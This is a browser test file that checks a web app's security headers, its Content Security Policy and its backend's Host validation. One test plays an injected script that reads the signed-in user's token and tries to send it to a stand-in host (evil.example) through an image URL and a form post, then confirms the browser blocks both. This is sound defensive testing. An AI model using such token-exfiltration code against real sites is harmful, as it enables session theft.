/*
 * Checks the limits set on the page by its response headers and policy, and on callers by the demo
 * backend. The first test compares the headers with the policy in the page itself. The second acts
 * as a script inside a signed-in page and collects the violations the browser reports. The third
 * calls the backend directly, without a page.
 */
import { API, API_HEADERS, expect, signIn, test } from './support'

test('the page sends its security policy as a header too, refuses to be framed, and keeps the build\'s own files back', async ({ page }) => {
  const response = await page.goto('/login')
  const headers = response!.headers()
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // frame-ancestors is added in the header alone because browsers ignore it in a meta element.
  expect(headers['content-security-policy']).toBe(`${policy}; frame-ancestors 'none'`)
  expect(headers['x-frame-options']).toBe('DENY')
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin')
  expect(headers['permissions-policy']).toBe('camera=(), microphone=(), geolocation=(), payment=()')
  expect(headers['cross-origin-opener-policy']).toBe('same-origin')
  expect(policy).toContain("script-src 'self'")
  expect(policy).not.toMatch(/(script|style)-src [^;]*'unsafe-inline'/)
  // evaluate is not itself held back by the policy, so it can insert the element. An inline script
  // that was allowed would run during appendChild, so the flag can be read at once.
  const ran = await page.evaluate(() => {
    const s = document.createElement('script')
    s.textContent = 'window.__inlineRan = true'
    document.body.appendChild(s)
    return (window as unknown as { __inlineRan?: boolean }).__inlineRan === true
  })
  expect(ran).toBe(false)
  for (const path of ['/.vite/manifest.json', '/.deploy/security-headers.conf']) {
    expect((await page.request.get(path)).status(), path).toBe(404)
  }
})

test('a script in the page can neither send the token out as a picture, restyle the page nor post a form', async ({ page, request }) => {
  await signIn(page, request)
  const outside: string[] = []
  await page.route(/evil\.example/, (route) => {
    outside.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  await page.goto('/me')
  await expect(page.locator('.tabbar')).toBeVisible()
  const blocked = await page.evaluate(async () => {
    // The header and the meta element are two policies: each reports its own violation.
    const seen = new Set<string>()
    // Listening starts before the first forbidden act so that no event is missed. If one of the
    // three acts were let through, the set would stay below 3 and the test would end by timeout.
    const all = new Promise<void>((done) => document.addEventListener('securitypolicyviolation', (e) => {
      seen.add(e.effectiveDirective)
      if (seen.size === 3) done()
    }))
    const token = localStorage.getItem('RUXA_TOKEN') ?? ''
    const img = document.createElement('img')
    img.src = `https://images.evil.example/pixel.gif?t=${encodeURIComponent(token)}`
    document.body.appendChild(img)
    const style = document.createElement('style')
    style.textContent = 'body { background: rgb(255, 0, 0) !important }'
    document.head.appendChild(style)
    const form = document.createElement('form')
    form.action = 'https://forms.evil.example/collect'
    form.method = 'get'
    form.innerHTML = `<input name="t" value="${token}">`
    document.body.appendChild(form)
    form.submit()
    await all
    return { seen: [...seen].sort(), background: getComputedStyle(document.body).backgroundColor }
  })
  expect(blocked.seen).toEqual(['form-action', 'img-src', 'style-src-elem'])
  expect(blocked.background).not.toBe('rgb(255, 0, 0)')
  expect(outside).toEqual([])
  expect(page.url()).toMatch(/\/me$/)
})

test('the demo backend answers only requests for its own address, and lets no reply be cached', async ({ request }) => {
  const own = new URL(API).host
  // The second host has the right port under a different name, so a matching port alone does not
  // pass. The 421 replies must carry no-store just as the 200 does.
  for (const [host, status] of [['evil.example', 421], [`evil.example:${new URL(API).port}`, 421], [own, 200]] as const) {
    const r = await request.post(`${API}/login/login/login`, { headers: { ...API_HEADERS, Host: host }, data: { username: '8613800138000', password: 'demo1234' } })
    expect(r.status(), host).toBe(status)
    expect(r.headers()['cache-control'], host).toBe('no-store')
  }
})
